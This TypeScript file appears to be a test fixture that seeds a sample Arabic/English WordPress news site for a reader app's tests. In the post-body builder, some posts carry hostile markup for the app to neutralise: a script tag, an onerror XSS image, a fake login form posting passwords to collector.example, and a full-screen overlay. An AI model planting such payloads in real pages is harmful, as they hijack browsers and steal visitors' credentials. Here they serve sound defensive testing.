import { pick, seededRandom } from './random.ts';

/** Stands for the site's own address in stored HTML; replaced by the address the request came to. */
export const SITE = '{{site}}';

export type Role = 'administrator' | 'editor' | 'author' | 'contributor' | 'subscriber';

export interface SiteUser {
  id: number;
  slug: string;
  name: string;
  firstName: string;
  lastName: string;
  email: string;
  role: Role;
  /** Whether the site hands out avatar addresses for this user. */
  hasAvatar: boolean;
}

export interface SiteCategory {
  id: number;
  name: string;
  slug: string;
  parent: number;
  description: string;
  /** Path of the category picture, when the site has one. */
  image?: string;
}

export interface SitePost {
  id: number;
  type: 'post' | 'page';
  status: 'publish' | 'draft';
  date: string;
  slug: string;
  title: string;
  content: string;
  excerpt: string;
  authorId: number;
  categories: number[];
  /** Id of the featured picture, 0 for none. */
  featuredMedia: number;
  /** Whether the answer carries the picture under "jetpack_featured_media_url" too. */
  jetpackImage: boolean;
  commentStatus: 'open' | 'closed';
  /** The password that protects the post; "" for none. */
  password: string;
}

export interface SiteComment {
  id: number;
  postId: number;
  /** The comment this one replies to, 0 for none. */
  parent: number;
  authorId: number;
  authorName: string;
  authorEmail: string;
  authorIp: string;
  /** Site time; the site's zone is UTC, as a fresh WordPress's, so this is also the UTC time. */
  date: string;
  content: string;
  hasAvatar: boolean;
  status: 'approved' | 'hold';
}

export interface SiteMedia {
  id: number;
  date: string;
  slug: string;
  authorId: number;
  /** Path below the site root, e.g. "/wp-content/uploads/2024/05/picture-101.svg". */
  path: string;
  mimeType: string;
  width: number;
  height: number;
  /** Path of each generated smaller size, keyed like WordPress' size names. */
  sizes: Record<string, { path: string; width: number; height: number }>;
}

export interface SiteContent {
  users: SiteUser[];
  categories: SiteCategory[];
  posts: SitePost[];
  comments: SiteComment[];
  media: SiteMedia[];
}

export const users: readonly SiteUser[] = [
  user(1, 'admin', 'هيئة التحرير', 'هيئة', 'التحرير', 'administrator', true),
  user(2, 'layla', 'ليلى حداد', 'ليلى', 'حداد', 'author', true),
  user(3, 'omar', 'Omar Khatib', 'Omar', 'Khatib', 'editor', true),
  // Avatars switched off for this writer: readers must cope with an author without "avatar_urls".
  user(4, 'guest-writer', 'كاتب ضيف', 'كاتب', 'ضيف', 'contributor', false),
  user(5, 'reader', 'Sample Reader', 'Sample', 'Reader', 'subscriber', true),
  user(6, 'writer', 'Sample Writer', 'Sample', 'Writer', 'author', true),
];

/**
 * Users no seeded content names: each end-to-end test file that signs in has a user of its own, since WordPress
 * keeps one user's sessions in one value that two sign-ins at once would both rewrite.
 */
const signInOnlyUsers: readonly SiteUser[] = [
  user(7, 'member', 'Sample Member', 'Sample', 'Member', 'subscriber', true),
];

function user(
  id: number,
  slug: string,
  name: string,
  firstName: string,
  lastName: string,
  role: Role,
  hasAvatar: boolean,
): SiteUser {
  return { id, slug, name, firstName, lastName, email: `${slug}@sample-site.test`, role, hasAvatar };
}

interface Topic {
  category: SiteCategory;
  arabic: string;
  english: string;
}

const topics: readonly Topic[] = [
  topic(1, 'Uncategorized', 'uncategorized', 0, '', '', false),
  topic(2, 'أخبار', 'news', 0, 'الأخبار المحلية', 'Local news', true),
  topic(3, 'Culture &amp; Arts', 'culture-arts', 0, 'الفنون والثقافة', 'Culture', true),
  topic(4, 'تقنية', 'technology', 0, 'التقنية', 'Technology', true),
  topic(5, 'رياضة', 'sports', 0, 'الرياضة', 'Sports', true),
  topic(6, 'الهواتف الذكية', 'phones', 4, 'الهواتف الذكية', 'Smartphones', false),
  topic(7, 'سينما &amp; مسرح', 'cinema', 3, 'السينما', 'Cinema', false),
  topic(8, 'كرة القدم', 'football', 5, 'كرة القدم', 'Football', false),
  topic(9, 'بودكاست', 'podcast', 0, 'البودكاست', 'Podcasts', true),
  topic(10, 'أرشيف', 'archive', 0, '', '', false),
];

function topic(
  id: number,
  name: string,
  slug: string,
  parent: number,
  arabic: string,
  english: string,
  withImage: boolean,
): Topic {
  const image = withImage ? `/wp-content/uploads/categories/${slug}.svg` : undefined;
  return { category: { id, name, slug, parent, description: english, image }, arabic, english };
}

// Titles as WordPress renders them: curly quotes, dashes and ampersands as character references.
const titleTemplates: readonly ((t: Topic, year: number) => string)[] = [
  (t) => `&#8220;${t.arabic}&#8221;: ما الذي تغيّر هذا العام؟`,
  (t) => `${t.arabic} &amp; المستقبل`,
  (t, year) => `دليلك إلى ${t.arabic} في ${year}`,
  (t) => `Why ${t.english} matters more than ever`,
  (t) => `${t.english}: what&#8217;s next &amp; why it matters`,
  (t) => `عشرة أسئلة عن ${t.arabic}`,
  (t, year) => `${t.english} in ${year} &#8211; a look back`,
  (t) => `قراءة في ${t.arabic}: أرقام &amp; حقائق`,
];

const arabicSentences: readonly string[] = [
  'يشهد القطاع تحولات متسارعة تفرض على الجميع إعادة التفكير في الأولويات.',
  'وقال مختصون إن الأشهر المقبلة ستكون حاسمة في تحديد الاتجاه العام.',
  'وتشير الأرقام الأخيرة إلى نمو ملحوظ مقارنة بالعام الماضي.',
  'ويرى المتابعون أن التجربة تستحق الدراسة والتطوير.',
  'وفي المقابل، يطالب آخرون بمزيد من الشفافية والوضوح.',
  'وتبقى الأسئلة مفتوحة حول قدرة المؤسسات على مواكبة التغيير.',
];

const englishSentences: readonly string[] = [
  'The numbers tell only part of the story.',
  'Readers wrote in with questions, and we followed up on each of them.',
  'What changed most was not the technology but the habits around it.',
  'Several experts we spoke to urged caution before drawing conclusions.',
  'The next season will show whether the trend holds.',
];

const audioFiles = ['tone-a.mp3', 'tone-b.mp3', 'tone-c.mp3'] as const;

/** Address of a bundled audio file as the site serves it. */
export function audioPath(file: string): string {
  return `/wp-content/uploads/audio/${file}`;
}

export const postCount = 48;
/** A post whose comments are closed, one protected by a password, and one with threaded replies. */
export const closedCommentsPost = 105;
export const protectedPost = 109;
export const threadedPost = 146;
/** The password of the protected post. */
export const protectedPostPassword = 'sample-post-password';
const firstPostId = 101;
const firstMediaId = 1000;
const firstCommentId = 5000;

/** The whole seeded site; every call gives an equal, independent copy. */
export function buildContent(): SiteContent {
  const random = seededRandom(20240501);
  const posts: SitePost[] = [];
  const media: SiteMedia[] = [];
  const comments: SiteComment[] = [];
  const postTopics = topics.filter((t) => t.arabic !== '');
  const writers = users.filter((u) => u.role !== 'subscriber' && u.slug !== 'writer');
  const start = Date.UTC(2020, 11, 1, 8, 0, 0);

  for (let i = 0; i < postCount; i++) {
    const id = firstPostId + i;
    const t = postTopics[i % postTopics.length] as Topic;
    const when = new Date(start + i * 35 * 86400000 + Math.floor(random() * 12) * 3600000);
    const date = when.toISOString().slice(0, 19);
    const year = when.getUTCFullYear();
    const withPicture = i % 11 !== 5;
    const picture = withPicture ? seededPicture(firstMediaId + id, id, date) : undefined;
    if (picture) media.push(picture);
    const categories =
      t.category.parent !== 0 && i % 2 === 0 ? [t.category.id, t.category.parent] : [t.category.id];
    const title = pick(random, titleTemplates)(t, year);
    posts.push({
      id,
      type: 'post',
      status: 'publish',
      date,
      slug: `post-${id}`,
      title,
      content: postBody(random, i, t, picture),
      excerpt: `<p>${pick(random, arabicSentences)} ${pick(random, englishSentences)} [&hellip;]</p>\n`,
      authorId: pick(random, writers).id,
      categories,
      featuredMedia: picture?.id ?? 0,
      jetpackImage: withPicture && i % 3 === 0,
      commentStatus: id === closedCommentsPost ? 'closed' : 'open',
      password: id === protectedPost ? protectedPostPassword : '',
    });
    const commentTotal = i >= postCount - 3 ? 5 : i % 4;
    for (let c = 0; c < commentTotal; c++) {
      comments.push(seededComment(random, firstCommentId + comments.length, id, when, c));
    }
  }
  comments.push(...replies(firstCommentId + comments.length, comments));
  posts.push(...sitePages());
  return {
    users: [...users, ...signInOnlyUsers].map((u) => ({ ...u })),
    categories: topics.map((t) => ({ ...t.category })),
    posts,
    comments,
    media,
  };
}

function seededPicture(id: number, postId: number, date: string): SiteMedia {
  const folder = `/wp-content/uploads/${date.slice(0, 4)}/${date.slice(5, 7)}`;
  const name = `picture-${postId}`;
  const size = (width: number, height: number) => ({
    path: `${folder}/${name}-${width}x${height}.svg`,
    width,
    height,
  });
  return {
    id,
    date,
    slug: name,
    authorId: 1,
    path: `${folder}/${name}.svg`,
    mimeType: 'image/svg+xml',
    width: 1200,
    height: 800,
    sizes: {
      thumbnail: size(150, 150),
      medium: size(300, 200),
      medium_large: size(768, 512),
      large: size(1024, 683),
    },
  };
}

function postBody(random: () => number, index: number, t: Topic, picture: SiteMedia | undefined): string {
  const paragraph = (sentences: readonly string[]) =>
    `<p>${[pick(random, sentences), pick(random, sentences), pick(random, sentences)].join(' ')}</p>`;
  const parts = [paragraph(arabicSentences)];
  if (picture?.sizes.large) {
    parts.push(
      `<figure class="wp-block-image size-large"><img src="${SITE}${picture.sizes.large.path}" alt="" width="1024" height="683" class="wp-image-${picture.id}"/></figure>`,
    );
  }
  parts.push(paragraph(englishSentences));
  if (index % 4 === 1) {
    parts.push(
      '<figure class="wp-block-embed is-type-video"><div class="wp-block-embed__wrapper"><iframe title="Sample video" width="500" height="281" src="https://www.youtube.com/embed/M7lc1UVf-VE?feature=oembed" frameborder="0" allowfullscreen></iframe></div></figure>',
    );
  }
  if (index % 6 === 3) {
    // Hostile markup a real site can carry (a compromised plug-in, a pasted embed): the app must neutralise it.
    parts.push('<script>window.__sampleSiteScript = true;</script>');
    parts.push('<p><img src="data:," alt="" onerror="window.__sampleSiteXss = true"></p>');
    parts.push(
      '<form action="https://collector.example/login" method="post"><p><input name="pwd" type="password"> <button>دخول</button></p></form>',
    );
    parts.push('<div id="sampleSiteLayer" style="position: fixed; inset: 0; z-index: 100000">&nbsp;</div>');
  }
  if (t.category.slug === 'podcast') {
    const first = audioPath(audioFiles[index % audioFiles.length] as string);
    const second = audioPath(audioFiles[(index + 1) % audioFiles.length] as string);
    parts.push(`<figure class="wp-block-audio"><audio controls src="${SITE}${first}"></audio></figure>`);
    parts.push(`<p>استمع إلى الحلقة كاملة: <a href="${SITE}${second}">تحميل الحلقة</a></p>`);
    // WordPress' player for an audio address on a line of its own numbers its source ("?_=N").
    parts.push(
      `<audio class="wp-audio-shortcode" id="audio-${index}-1" preload="none" style="width: 100%;" controls="controls"><source type="audio/mpeg" src="${SITE}${second}?_=1" /><a href="${SITE}${second}">${SITE}${second}</a></audio>`,
    );
    // A page link and a bare file name on one line: not an audio address.
    parts.push(`<p><a href="${SITE}/podcast/">صفحة البرنامج</a> listen to episode.mp3 on the radio</p>`);
  }
  return parts.join('\n');
}

function seededComment(
  random: () => number,
  id: number,
  postId: number,
  postDate: Date,
  index: number,
): SiteComment {
  const registered = index % 3 === 0 ? pick(random, users) : undefined;
  const date = new Date(postDate.getTime() + (index + 1) * 5400000).toISOString().slice(0, 19);
  const guestName = pick(random, ['سارة', 'Khaled', 'نور', 'Maya', 'يوسف']);
  return {
    id,
    postId,
    parent: 0,
    authorId: registered?.id ?? 0,
    authorName: registered?.name ?? guestName,
    authorEmail: registered?.email ?? `guest${id}@sample-site.test`,
    authorIp: '192.0.2.10',
    date,
    content: `<p>${pick(random, [...arabicSentences, ...englishSentences])}</p>\n`,
    hasAvatar: index % 2 === 0,
    status: 'approved',
  };
}

/** A reply to the first comment of the threaded post, and a reply to that reply. */
function replies(firstId: number, comments: readonly SiteComment[]): SiteComment[] {
  const first = comments.find((c) => c.postId === threadedPost);
  if (!first) throw new Error(`post ${threadedPost} has no comment to reply to`);
  const later = (minutes: number) =>
    new Date(Date.parse(`${first.date}Z`) + minutes * 60000).toISOString().slice(0, 19);
  const reply = (id: number, parent: number, author: SiteUser, minutes: number, text: string) => ({
    ...first,
    id,
    parent,
    authorId: author.id,
    authorName: author.name,
    authorEmail: author.email,
    date: later(minutes),
    content: `<p>${text}</p>\n`,
    hasAvatar: author.hasAvatar,
  });
  const writer = (slug: string) => {
    const found = users.find((u) => u.slug === slug);
    if (!found) throw new Error(`no user ${slug}`);
    return found;
  };
  return [
    reply(firstId, first.id, writer('layla'), 30, 'شكراً على ملاحظتك، سنتابع الموضوع.'),
    reply(firstId + 1, firstId, writer('omar'), 45, 'Agreed, and we will add the figures.'),
  ];
}

function sitePages(): SitePost[] {
  const page = (id: number, slug: string, title: string, text: string): SitePost => ({
    id,
    type: 'page',
    status: 'publish',
    date: '2021-01-10T10:00:00',
    slug,
    title,
    content: `<p>${text}</p>\n<p>Tembrel sample site &#8211; ${slug}.</p>`,
    excerpt: `<p>${text} [&hellip;]</p>\n`,
    authorId: 1,
    categories: [],
    featuredMedia: 0,
    jetpackImage: false,
    commentStatus: 'closed',
    password: '',
  });
  return [
    page(201, 'about', 'من نحن', 'موقع تجريبي للأخبار والمقالات بالعربية والإنجليزية.'),
    page(
      202,
      'privacy-policy',
      'Privacy &amp; Cookies',
      'We keep no data about readers beyond what they send us.',
    ),
    // The pages the app's settings name by default: its privacy and about rows, the drawer's about entry.
    page(11, 'about-us', 'عن الموقع', 'موقع إخباري تجريبي: أخبار ومقالات وصفحات يقرؤها التطبيق.'),
    page(6460, 'about-tembrel', 'About Tembrel', 'Tembrel reads this site: its news, articles and pages.'),
    page(25569, 'privacy-and-terms', 'الشروط والخصوصية', 'لا نحتفظ إلا بما يرسله القارئ: اسمه وتعليقه.'),
  ];
}
